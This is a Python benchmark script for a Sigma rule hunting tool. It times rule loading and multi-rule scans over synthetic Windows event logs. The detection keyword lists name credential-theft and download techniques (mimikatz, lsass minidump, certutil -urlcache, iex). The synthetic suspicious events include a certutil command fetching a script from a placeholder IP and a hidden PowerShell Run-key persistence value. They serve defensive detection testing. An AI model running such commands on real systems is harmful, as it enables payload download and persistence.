"""Hunt benchmark: loading a rule set, and many Sigma rules in one pass against one scan per rule.

Loading: a generated corpus of rule files shaped like a public Windows rule
set (`bench/sigma_corpus.py`, --corpus files) is loaded by `tavik.hunt.load_rules`
cold (an empty cache) and warm (the cache the cold load wrote), and parsed
by PyYAML's C loader alone, each in a fresh process, best of --load-rounds;
the figures are printed side by side, wall and CPU time, as ratios to the C
parse. --load-only stops there.

The scan: writes a synthetic log (default 1 million events: the filter benchmark's mix
plus process creations, file creations, registry value sets and TCP
connections) and 500 generated rules of realistic shape (mixed categories;
`endswith`/`contains` lists of 1-10 values; a few regexes; some negations),
then times, in the same run:

* the one-pass hunt (`tavik.hunt.hunt`: one `filter_events_multi` call, then
  the exact check of the candidates);
* the same rules' trees run by separate `filter_events` calls (all of them,
  or --separate N of them scaled up to the rule count);
* one path-regex scan (`filter_events` with one path pattern), the floor.

The whole rule set: the --corpus rule files over a log with a busy capture's
shares of events (--whole-events, default 2 million; process creations are
rare there, as in real captures, and CreateFiles open files that exist), the
native pass (best of --repeat) and the whole hunt (once), each beside one
path-regex scan of the same log. --whole-superseding makes those CreateFiles
write their file instead (the log of earlier runs: three times the hits).

Memory: the native pass and the one-pass hunt run again in a child process on
a log a tenth of the size and on the full log; the peak resident size of each
beyond the size before it should not grow with the events (the hunt's hits,
its output, do).

About 0.3% of the events are suspicious ones that some rules report
(--dilution sets the share); CPU time is printed beside wall time, and every
figure again with one thread.

    PYTHONPATH=src python3 bench/bench_hunt.py [--events N] [--rules N] [--separate N] [--threads N]
                                               [--repeat N] [--dilution N] [--corpus N] [--load-rounds N]
                                               [--load-only] [--whole-events N] [--whole-superseding]
"""

from __future__ import annotations

import argparse
import dataclasses
import json
import os
import random
import shutil
import subprocess
import sys
import tempfile
import time
from pathlib import Path

import _tavik_core

ROOT = Path(__file__).resolve().parents[1]
sys.path.insert(0, str(ROOT / "src"))

from tavik import hunt as H  # noqa: E402
from tavik.testing import EventTemplate, write_bulk  # noqa: E402
from tavik.testing import details_fs as dfs  # noqa: E402
from tavik.testing import details_network as dn  # noqa: E402
from tavik.testing import details_process as dp  # noqa: E402
from tavik.testing import details_registry as dr  # noqa: E402
from tavik.testing.filter_logs import mix_templates, mix_writer  # noqa: E402
from tavik.testing.writer import (EVENT_CLASS_FILE_SYSTEM, EVENT_CLASS_NETWORK,  # noqa: E402
                                  EVENT_CLASS_PROCESS, EVENT_CLASS_REGISTRY)

WORDS = ["powershell", "cmd", "wscript", "cscript", "mshta", "rundll32", "regsvr32", "certutil", "bitsadmin",
         "schtasks", "wmic", "net", "whoami", "msbuild", "installutil", "psexec", "procdump", "mimikatz", "vssadmin",
         "bcdedit", "reg", "sc", "at", "curl", "ftp", "tasklist", "nltest", "dsquery", "adfind", "rclone"]
FLAGS = ["-enc", "-nop", "hidden", "bypass", "downloadstring", "iex", "/transfer", "-urlcache", "delete shadows",
         "/create", "comsvcs", "minidump", "lsass", "sekurlsa", "/c ", "http://", "https://", "\\\\", ".ps1", "frombase64"]
DIRS = ["\\Temp\\", "\\AppData\\Local\\", "\\Users\\Public\\", "\\ProgramData\\", "\\Windows\\Tasks\\",
        "\\Startup\\", "\\Downloads\\"]
KEYS = ["\\CurrentVersion\\Run", "\\CurrentVersion\\RunOnce", "\\Services\\", "\\Image File Execution Options\\",
        "\\Winlogon\\", "\\Policies\\Explorer\\Run", "\\Environment\\", "\\Classes\\CLSID\\"]


BS = "\\"
EXTENSIONS = ["exe", "dll", "ps1", "vbs", "hta", "bat", "js", "lnk", "scr", "sys"]


def hunt_templates(pvoid: int) -> list[EventTemplate]:
    """Events the rules are about, beside the usual mix."""
    run = "\\REGISTRY\\MACHINE\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\upd"
    return [
        EventTemplate(event_class=EVENT_CLASS_PROCESS, operation=dp.OP_PROCESS_CREATE,
                      details=dp.process_create(7000, "C:\\Program Files\\App\\app.exe", "app.exe --update")),
        EventTemplate(event_class=EVENT_CLASS_FILE_SYSTEM, operation=dfs.OP_CREATE_FILE,
                      details=dfs.fs_detail(pvoid == 8, io=dfs.create_file_io(pvoid == 8, disposition=2),
                                            path="C:\\Users\\alice\\AppData\\Local\\Temp\\x.tmp",
                                            tail=dfs.create_file_tail(0x40000000))),
        EventTemplate(event_class=EVENT_CLASS_REGISTRY, operation=dr.OP_REG_SET_VALUE,
                      details=dr.set_value(run, dr.REG_SZ, "C:\\Program Files\\App\\upd.exe\0".encode("utf-16le"))),
        EventTemplate(event_class=EVENT_CLASS_NETWORK, operation=dn.OP_CONNECT,
                      details=dn.network("10.0.0.5", 49152, "10.0.0.9", 443)),
    ]


def hit_templates(pvoid: int) -> list[EventTemplate]:
    """Suspicious events that some generated rules report."""
    run = "\\REGISTRY\\MACHINE\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\svc"
    return [
        EventTemplate(event_class=EVENT_CLASS_PROCESS, operation=dp.OP_PROCESS_CREATE,
                      details=dp.process_create(7100, "C:\\Windows\\System32\\certutil.exe",
                                                "certutil -urlcache -f http://203.0.113.9/a.ps1 a.ps1")),
        EventTemplate(event_class=EVENT_CLASS_FILE_SYSTEM, operation=dfs.OP_CREATE_FILE,
                      details=dfs.fs_detail(pvoid == 8, io=dfs.create_file_io(pvoid == 8, disposition=2),
                                            path="C:\\Users\\Public\\Downloads\\stage.ps1",
                                            tail=dfs.create_file_tail(0x40000000))),
        EventTemplate(event_class=EVENT_CLASS_REGISTRY, operation=dr.OP_REG_SET_VALUE,
                      details=dr.set_value(run, dr.REG_SZ,
                                           "powershell -nop -w hidden -c iex\0".encode("utf-16le"))),
        EventTemplate(event_class=EVENT_CLASS_PROCESS, operation=dp.OP_LOAD_IMAGE,
                      details=dp.load_image(pvoid, 0x10000, 0x1000, "C:\\Users\\Public\\rundll32.dll")),
    ]


def write_log(path: Path, n: int, dilution: int = 100) -> None:
    """The usual mix repeated `dilution` times per suspicious event template (100: about 0.3% of the events
    are suspicious)."""
    w = mix_writer(True)
    write_bulk(path, n, (mix_templates(8) + hunt_templates(8)) * dilution + hit_templates(8), writer=w,
               process_indices=[1, 2, 3, 4, 5, 6, 7], tids=[100, 101, 102])


def write_capture_log(path: Path, n: int, superseding: bool = False) -> None:
    """A log with the shares of a busy capture, where process creations are rare: the usual mix without its
    process creation 125 times, then one of each hunt and suspicious event template (about 0.2% process
    creations, 12% CreateFile, 12% image loads). The whole rule set runs over it.

    The mix's CreateFile has an I/O area of zeros, which reads as a superseding open: a file written. As in
    a capture, where nearly every CreateFile opens a file that exists, it is an open here, unless
    `superseding`: then 12% of the events are a DLL written, which five broad file rules report as well
    (on 2 million events 1.5 million hits instead of half a million, on the same 264,000 events)."""
    w = mix_writer(True)
    usual = [t for t in mix_templates(8)
             if (t.event_class, t.operation) != (EVENT_CLASS_PROCESS, dp.OP_PROCESS_CREATE)]
    if not superseding:
        usual = [dataclasses.replace(t, details=dfs.fs_detail(True, io=dfs.create_file_io(True, disposition=1),
                                                              path="C:\\Windows\\System32\\ntdll.dll",
                                                              tail=dfs.create_file_tail(0x00120089)))
                 if (t.event_class, t.operation) == (EVENT_CLASS_FILE_SYSTEM, dfs.OP_CREATE_FILE) else t
                 for t in usual]
    write_bulk(path, n, usual * 125 + hunt_templates(8) + hit_templates(8), writer=w,
               process_indices=[1, 2, 3, 4, 5, 6, 7], tids=[100, 101, 102])


def whole_rule_set(n_files: int, n_events: int, threads: int, repeat: int, superseding: bool = False) -> None:
    """The generated public-size rule set over a capture-shaped log: the native pass and the whole hunt, each
    beside one path-regex scan of the same log."""
    sys.path.insert(0, str(ROOT / "bench"))
    from sigma_corpus import write_corpus

    with tempfile.TemporaryDirectory() as tmp:
        corpus, log = Path(tmp) / "rules", Path(tmp) / "capture.pml"
        write_corpus(corpus, n_files)
        write_capture_log(log, n_events, superseding)
        rules, report = H.load_rules([corpus], cache=False)
        reader = _tavik_core.VeskoReaderCore(str(log))
        trees = [r.tree for r in rules]
        print(f"whole rule set: {len(rules)} rules loaded of {len(report)} files "
              f"({sum(r.exact for r in rules)} with trees exact), {n_events:,} events "
              f"({log.stat().st_size / 1e9:.2f} GB, capture shares{', its CreateFiles superseding' if superseding else ''}"
              f"), threads={threads or 'all'}")
        candidates: list = []
        hits: list = []

        def native() -> None:
            candidates[:] = reader.filter_events_multi(trees, 0, threads)

        def one_pass() -> None:
            hits[:] = H.hunt(reader, rules, num_threads=threads)

        path = best(lambda: reader.filter_events(["path", "regex", "\\\\evil[0-9]*\\.exe$"], 0, threads), repeat)
        first = best(native, 1)  # the first in the process also compiles the rules' pattern prefilter
        nat = best(native, repeat)
        pairs, distinct = sum(map(len, candidates)), len({i for c in candidates for i in c})
        t0, c0 = time.perf_counter(), time.process_time()
        one_pass()  # once: its exact check of every candidate in Python takes long
        whole = (time.perf_counter() - t0, time.process_time() - c0)
        print(f"{'':44s} {'wall':>9s} {'CPU':>9s} {'wall/scan':>10s} {'CPU/scan':>9s}")
        for label, (wall, cpu), note in (
                ("one path-regex scan", path, ""),
                ("native pass, the first in the process", first, "with the compile of its pattern prefilter"),
                ("native pass (filter_events_multi)", nat, f"{pairs:,} (rule, event) candidates, {distinct:,} events"),
                ("whole hunt (tavik.hunt.hunt), one run", whole, f"{len(hits):,} hits")):
            print(f"{label:44s} {wall:8.2f}s {cpu:8.2f}s {wall / path[0]:9.1f}x {cpu / path[1]:8.1f}x   {note}")
        reader.close()


def _list(values: list[str]) -> str:
    return "[" + ", ".join(json.dumps(v) for v in values) + "]"


def generate_rules(n: int, seed: int = 19) -> list[str]:
    """`n` rule texts of realistic shape over the supported categories."""
    rnd = random.Random(seed)
    texts = []
    for i in range(n):
        kind = rnd.choice(["pc", "pc", "pc", "file", "reg", "img", "net"])
        k = rnd.randint(1, 10)
        if kind == "pc":
            category = "process_creation"
            images = _list([BS + w + ".exe" for w in rnd.sample(WORDS, k)])
            sel = (f"    Image|endswith: {images}\n"
                   f"    CommandLine|contains: {_list(rnd.sample(FLAGS, rnd.randint(1, 10)))}\n")
        elif kind == "file":
            category = "file_event"
            suffixes = _list(["." + e for e in rnd.sample(EXTENSIONS, k)])
            sel = (f"    TargetFilename|contains: {_list(rnd.sample(DIRS, min(k, len(DIRS))))}\n"
                   f"    TargetFilename|endswith: {suffixes}\n")
        elif kind == "reg":
            category = "registry_set"
            sel = f"    TargetObject|contains: {_list(rnd.sample(KEYS, min(k, len(KEYS))))}\n"
            sel += f"    Details|contains: {_list(rnd.sample(WORDS, rnd.randint(1, 5)))}\n"
        elif kind == "img":
            category = "image_load"
            dlls = _list([BS + w + ".dll" for w in rnd.sample(WORDS, k)])
            sel = f"    ImageLoaded|endswith: {dlls}\n"
        else:
            category = "network_connection"
            sel = f"    DestinationPort: {_list([str(p) for p in rnd.sample(range(1, 65535), k)])}\n"
            sel += "    Initiated: 'true'\n"
        if rnd.random() < 0.05:  # a few regexes
            field = {"process_creation": "CommandLine", "file_event": "TargetFilename",
                     "registry_set": "TargetObject", "image_load": "ImageLoaded",
                     "network_connection": "Image"}[category]
            sel += f"    {field}|re: '(?i)\\\\{rnd.choice(WORDS)}[0-9]{{1,3}}\\.(exe|dll)$'\n"
        negation = ""
        condition = "sel"
        if rnd.random() < 0.3:
            negation = f"  filter:\n    Image|endswith: '\\\\{rnd.choice(WORDS)}.exe'\n"
            condition = "sel and not filter"
        texts.append(f"title: generated {i}\nid: {i:08d}-0000-4000-8000-000000000000\nlevel: medium\n"
                     f"logsource: {{product: windows, category: {category}}}\n"
                     f"detection:\n  sel:\n{sel}{negation}  condition: {condition}\n")
    return texts


def best(fn, repeat: int) -> tuple[float, float]:
    """The fastest of `repeat` runs after a warm-up: (wall seconds, CPU seconds of all threads)."""
    fn()  # warm-up: page faults of the mapping
    times = []
    for _ in range(repeat):
        t0, c0 = time.perf_counter(), time.process_time()
        fn()
        times.append((time.perf_counter() - t0, time.process_time() - c0))
    return min(times)


def _status_kib(key: str) -> int:
    with open("/proc/self/status") as f:
        for line in f:
            if line.startswith(key + ":"):
                return int(line.split()[1])
    return 0


def _reset_peak() -> None:
    with open("/proc/self/clear_refs", "w") as f:
        f.write("5")  # the peak resident size starts again from the current one


def child_load(mode: str, corpus: str, cache: str) -> None:
    """One load in this fresh process: CPU and wall seconds as JSON (the imports it needs are part of it)."""
    t0, c0 = time.perf_counter(), time.process_time()
    if mode == "parse":
        import yaml

        for f in sorted(p for p in Path(corpus).rglob("*") if p.suffix in (".yml", ".yaml")):
            try:
                list(yaml.load_all(f.read_bytes(), Loader=yaml.CSafeLoader))
            except yaml.YAMLError:
                pass
        loaded = skipped = 0
    else:
        from tavik.hunt import load_rules

        rules, report = load_rules([corpus], cache_dir=Path(cache))
        loaded, skipped = len(rules), len(report) - len(rules)
    print(json.dumps({"wall": time.perf_counter() - t0, "cpu": time.process_time() - c0, "loaded": loaded,
                      "skipped": skipped}))


def load_figures(n_files: int, rounds: int) -> None:
    """Rule loading, cold and warm, beside the C parse of the same files; fresh processes, best of `rounds`."""
    sys.path.insert(0, str(ROOT / "bench"))
    from sigma_corpus import write_corpus

    with tempfile.TemporaryDirectory() as tmp:
        corpus, cache = Path(tmp) / "rules", Path(tmp) / "cache"
        paths = write_corpus(corpus, n_files)
        size = sum(p.stat().st_size for p in paths)
        env = {**os.environ, "PYTHONPATH": str(ROOT / "src") + os.pathsep + os.environ.get("PYTHONPATH", "")}

        def run(mode: str) -> dict:
            out = subprocess.run([sys.executable, __file__, "--child-load", mode, str(corpus), str(cache)],
                                 capture_output=True, text=True, check=True, env=env)
            return json.loads(out.stdout.splitlines()[-1])

        best: dict[str, dict] = {}
        for _ in range(rounds):
            for mode in ("parse", "cold", "warm"):
                if mode == "cold":
                    shutil.rmtree(cache, ignore_errors=True)
                r = run(mode)
                b = best.setdefault(mode, r)
                b["wall"], b["cpu"] = min(b["wall"], r["wall"]), min(b["cpu"], r["cpu"])
                b.update(loaded=r["loaded"], skipped=r["skipped"])
        base = best["parse"]
        print(f"rule loading: {len(paths):,} files ({size / 1e6:.1f} MB), {best['cold']['loaded']} rules loaded, "
              f"{best['cold']['skipped']} skipped; fresh processes, best of {rounds}")
        print(f"{'':42s} {'wall':>9s} {'CPU':>9s} {'wall/parse':>11s} {'CPU/parse':>10s}")
        for mode, label in (("parse", "PyYAML C loader parse (yaml.CSafeLoader)"),
                            ("cold", "load_rules, cold (no cache)"), ("warm", "load_rules, warm (cache)")):
            r = best[mode]
            print(f"{label:42s} {r['wall']:8.2f}s {r['cpu']:8.2f}s {r['wall'] / base['wall']:10.2f}x "
                  f"{r['cpu'] / base['cpu']:9.2f}x")


def child_memory(log: str, rules_dir: str, threads: int) -> None:
    """Peak resident size beyond the size before, of the native pass and of the whole hunt."""
    reader = _tavik_core.VeskoReaderCore(log)
    rules, _ = H.load_rules([rules_dir], cache=False)
    trees = [r.tree for r in rules]
    # A first pass maps in the pages of the log it reads (file pages count as
    # resident); the measured pass then shows what the scan itself holds.
    reader.filter_events_multi(trees, 0, threads)
    before = _status_kib("VmRSS")
    _reset_peak()
    reader.filter_events_multi(trees, 0, threads)
    native = _status_kib("VmHWM") - before
    before = _status_kib("VmRSS")
    _reset_peak()
    hits = H.hunt(reader, rules, num_threads=threads)
    print(json.dumps({"native_kib": native, "hunt_kib": _status_kib("VmHWM") - before, "hits": len(hits)}))


def main() -> None:
    ap = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    ap.add_argument("--events", type=int, default=1_000_000)
    ap.add_argument("--rules", type=int, default=500)
    ap.add_argument("--separate", type=int, default=0, help="time only this many separate scans (0: all)")
    ap.add_argument("--threads", type=int, default=0)
    ap.add_argument("--repeat", type=int, default=3)
    ap.add_argument("--dilution", type=int, default=100,
                    help="copies of the usual mix per suspicious event template (smaller: more hits)")
    ap.add_argument("--corpus", type=int, default=3000, help="rule files of the load benchmark")
    ap.add_argument("--load-rounds", type=int, default=3)
    ap.add_argument("--load-only", action="store_true", help="only the load figures")
    ap.add_argument("--whole-events", type=int, default=2_000_000,
                    help="events of the capture-shaped log the whole rule set runs over (0: skip that case)")
    ap.add_argument("--whole-superseding", action="store_true",
                    help="the capture-shaped log's CreateFiles write the file (three times the hits)")
    ap.add_argument("--child-memory", nargs=2, help=argparse.SUPPRESS)
    ap.add_argument("--child-load", nargs=3, help=argparse.SUPPRESS)
    args = ap.parse_args()
    if args.child_memory:
        child_memory(*args.child_memory, args.threads)
        return
    if args.child_load:
        child_load(*args.child_load)
        return

    print(f"load average at start: {os.getloadavg()[0]:.2f}")
    load_figures(args.corpus, args.load_rounds)
    if args.load_only:
        print(f"load average at end: {os.getloadavg()[0]:.2f}")
        return
    if args.whole_events:
        whole_rule_set(args.corpus, args.whole_events, args.threads, args.repeat, args.whole_superseding)
    with tempfile.TemporaryDirectory() as tmp:
        log, small = Path(tmp) / "hunt.pml", Path(tmp) / "hunt-small.pml"
        write_log(log, args.events, args.dilution)
        write_log(small, max(args.events // 10, 1), args.dilution)
        rules_dir = Path(tmp) / "rules"
        rules_dir.mkdir()
        for i, text in enumerate(generate_rules(args.rules)):
            (rules_dir / f"r{i:04d}.yml").write_text(text)
        t0 = time.perf_counter()
        rules, report = H.load_rules([rules_dir], cache=False)
        load_s = time.perf_counter() - t0
        skipped = [s for s in report if s.status != "loaded"]
        reader = _tavik_core.VeskoReaderCore(str(log))
        trees = [r.tree for r in rules]
        print(f"{args.events:,} events, {len(rules)} rules loaded ({len(skipped)} skipped) in {load_s:.2f} s, "
              f"threads={args.threads or 'all'}")

        hits: list = []
        candidates: list = []

        def row(label: str, wall: float, cpu: float, note: str = "") -> None:
            print(f"{label:52s} {wall:8.3f} s wall {cpu:8.3f} s CPU   {note}")

        thread_counts = [args.threads] if args.threads == 1 else [args.threads, 1]
        for threads in thread_counts:
            print(f"-- threads={threads or 'all'}")

            def one_pass() -> None:
                hits[:] = H.hunt(reader, rules, num_threads=threads)

            def native() -> None:
                candidates[:] = reader.filter_events_multi(trees, 0, threads)

            multi = best(one_pass, args.repeat)
            nat = best(native, args.repeat)
            pairs = sum(map(len, candidates))
            distinct = len({i for c in candidates for i in c})
            row("one-pass hunt (tavik.hunt.hunt)", *multi, f"{len(hits)} hits")
            row("  native pass (filter_events_multi)", *nat, f"{pairs} (rule, event) candidates, {distinct} events")
            row("  Python: read, project, exact check", multi[0] - nat[0], multi[1] - nat[1],
                f"{(multi[1] - nat[1]) / max(len(hits), 1) * 1e6:.1f} us CPU per hit")
            sample = trees if not args.separate else trees[: args.separate]
            t0, c0 = time.perf_counter(), time.process_time()
            separate = [reader.filter_events(t, 0, threads) for t in sample]
            scale = len(trees) / len(sample)
            sep = ((time.perf_counter() - t0) * scale, (time.process_time() - c0) * scale)
            assert separate == reader.filter_events_multi(sample, 0, threads)
            path = best(lambda: reader.filter_events(["path", "regex", "\\\\evil[0-9]*\\.exe$"], 0, threads),
                        args.repeat)
            label = f"{len(trees)} separate filter_events" + (f" (from {len(sample)})" if args.separate else "")
            row(label, *sep, f"one pass is {sep[0] / multi[0]:.1f}x faster (CPU {sep[1] / multi[1]:.1f}x)")
            row("one path-regex scan (floor)", *path,
                f"one pass is {multi[0] / path[0]:.1f}x of it (CPU {multi[1] / path[1]:.1f}x)")

        peaks = []
        for f in (small, log):
            out = subprocess.run([sys.executable, __file__, "--threads", str(args.threads), "--child-memory", str(f),
                                  str(rules_dir)], capture_output=True, text=True, check=True,
                                 env={**os.environ, "PYTHONPATH": str(ROOT / "src") + os.pathsep
                                      + os.environ.get("PYTHONPATH", "")})
            peaks.append(json.loads(out.stdout.splitlines()[-1]))
        sizes = [max(args.events // 10, 1), args.events]
        print("peak memory beyond the size before, native pass: " + ", ".join(
            f"{p['native_kib'] / 1024:.1f} MiB on {n:,} events" for p, n in zip(peaks, sizes)))
        print("peak memory beyond the size before, whole hunt:  " + ", ".join(
            f"{p['hunt_kib'] / 1024:.1f} MiB on {n:,} events ({p['hits']} hits)" for p, n in zip(peaks, sizes)))
        reader.close()
    print(f"load average at end: {os.getloadavg()[0]:.2f}")


if __name__ == "__main__":
    main()
